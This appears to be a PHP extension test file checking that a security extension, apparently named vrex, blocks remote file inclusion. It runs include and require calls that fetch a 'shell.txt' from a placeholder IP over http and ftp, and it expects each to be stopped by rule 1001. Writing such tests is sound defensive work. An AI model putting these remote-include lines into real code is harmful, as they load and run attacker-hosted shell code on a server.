--TEST--
vrex: including a remote URL is blocked in blocking mode
--EXTENSIONS--
vrex
--FILE--
<?php
foreach (['include', 'include_once', 'require', 'require_once'] as $kind) {
    try {
        switch ($kind) {
        case 'include': include 'http://198.51.100.7/shell.txt'; break;
        case 'include_once': include_once 'http://198.51.100.7/shell.txt'; break;
        case 'require': require 'ftp://198.51.100.7/shell.txt'; break;
        case 'require_once': require_once 'http://198.51.100.7/shell.txt'; break;
        }
        echo "$kind: not blocked\n";
    } catch (Error $e) {
        echo $e->getMessage(), "\n";
    }
}
echo "done\n";
?>
--EXPECT--
vrex: include blocked by rule 1001 (remote-include)
vrex: include_once blocked by rule 1001 (remote-include)
vrex: require blocked by rule 1001 (remote-include)
vrex: require_once blocked by rule 1001 (remote-include)
done
